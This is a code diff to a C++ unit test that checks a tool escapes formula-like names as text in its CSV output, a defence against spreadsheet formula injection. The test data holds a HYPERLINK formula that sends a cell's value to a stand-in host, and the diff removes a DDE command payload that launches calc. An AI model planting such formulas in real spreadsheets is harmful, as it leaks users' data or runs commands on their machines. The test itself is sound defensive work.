@@ -113,7 +113,8 @@ TEST_F(ToolTest, MessagesShowTheFilesControlCharactersEscaped) {
 }
 
 // Names a spreadsheet would take for a formula are valid names: the table,
-// the JSON and the pictures show them as they are, the CSV as texts.
+// the JSON and the pictures show them as they are, both CSV files as texts.
+// Which texts are disarmed and how: output_layer_test.cpp.
 TEST_F(ToolTest, FormulaLikeNamesAreTextsInTheCsvAndShownElsewhere) {
   struct Case {
     std::string name;
@@ -122,12 +123,7 @@ TEST_F(ToolTest, FormulaLikeNamesAreTextsInTheCsvAndShownElsewhere) {
   const std::vector<Case> cases = {
       {R"x(=HYPERLINK("http://x.example/?"&A1,"click"))x",
        R"x("'=HYPERLINK(""http://x.example/?""&A1,""click"")")x"},
-      {"@SUM(1+1)", "'@SUM(1+1)"},
-      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
-      {"-2+3", "'-2+3"},
       {"-12.5", "-12.5"},  // a number stays a number
-      {"1e3", "1e3"},
-      {"Peak = AM", "Peak = AM"},
   };
   for (const Case& c : cases) {
     const std::string json = nlohmann::json(c.name).dump();
